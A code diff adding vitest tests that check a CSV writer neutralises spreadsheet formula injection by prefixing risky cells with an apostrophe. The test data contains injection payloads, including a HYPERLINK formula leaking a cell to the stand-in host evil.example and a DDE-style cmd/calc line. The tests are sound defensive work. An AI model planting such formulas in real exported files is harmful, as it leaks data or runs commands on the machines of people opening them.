@@ -1,3 +1,5 @@
+import { execFileSync } from "node:child_process";
+import { existsSync } from "node:fs";
 import { parse } from "csv-parse/sync";
 import { describe, expect, it } from "vitest";
 import { delimitedLinesInSlices } from "./delimitedText";
@@ -6,6 +8,9 @@ const delimitedTextInSlices = async (heads: string[], values: Array<Array<string
   const { delimiter, lines } = await delimitedLinesInSlices(heads, values);
   return { delimiter, text: lines.join("") };
 };
+
+/** Debian's Python, with the standard library; any python3 on the path otherwise. */
+const PYTHON = existsSync("/usr/bin/python3") ? "/usr/bin/python3" : "python3";
 
 const delimiterOf = async (heads: string[], values: Array<Array<string | boolean>>) => (await delimitedTextInSlices(heads, values)).delimiter;
 
@@ -65,5 +70,47 @@ describe("the delimited text", () => {
       ["Bob`s", "T", "C", "D"],
       ['say "hi"\nthen go', "", "true", "x|y"],
     ]);
+  });
+});
+
+describe("cells that a spreadsheet would run", () => {
+  it.each([
+    ['=HYPERLINK("http://evil.example/?leak="&B1)', `'=HYPERLINK("http://evil.example/?leak="&B1)`],
+    ["@SUM(A1:A2)", "'@SUM(A1:A2)"],
+    ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
+    ["-2+3", "'-2+3"],
+    ["-", "'-"],
+    ["\tx", "'\tx"],
+    ["\rx", "'\rx"],
+    ["-5", "-5"],
+    ["+3.2", "+3.2"],
+    ["-.5", "-.5"],
+    ["-1e3", "-1e3"],
+    ["a=b", "a=b"],
+    [" =x", " =x"],
+    ["", ""],
+  ])("writes %j as %j", async (value, cell) => {
+    const { delimiter, lines } = await delimitedLinesInSlices(["=Title", "B"], [[value, true]]);
+    const read = parse(lines.join(""), { delimiter: delimiter! });
+    expect(read).toEqual([["'=Title", "B"], [cell, "true"]]);
+  });
+
+  it("reads back with Python's csv module with no cell that starts a formula", async () => {
+    const values = ['=HYPERLINK("http://evil.example/?leak="&B1)', "@x", "+y", "-z", "\tq", "-5", "+3.2", "plain, text", 'a "quote"\nand a line'];
+    const { delimiter, lines } = await delimitedLinesInSlices(values.map((_, n) => `T${n}`), [values]);
+    const script = "import csv, json, sys\nprint(json.dumps(list(csv.reader(sys.stdin, delimiter=sys.argv[1]))))";
+    const read = JSON.parse(execFileSync(PYTHON, ["-c", script, delimiter!], { input: lines.join(""), encoding: "utf8" })) as string[][];
+    const cells = read[1]!;
+    expect(cells.filter((cell) => /^[=@+\-\t\r]/.test(cell) && !/^[+-]\d/.test(cell))).toEqual([]);
+    expect(cells.map((cell) => cell.replace(/^'/, ""))).toEqual(values);
+    expect(cells.slice(5, 7)).toEqual(["-5", "+3.2"]);
+  });
+});
+
+describe("a text shown as its characters", () => {
+  it("is made safe after its character references are decoded, so that no reference hides a formula", async () => {
+    const decode = (text: string) => text.replace(/&#61;/g, "=");
+    const { delimiter, lines } = await delimitedLinesInSlices(["A"], [["&#61;1+2"]], decode);
+    expect(parse(lines.join(""), { delimiter: delimiter! })).toEqual([["A"], ["'=1+2"]]);
   });
 });
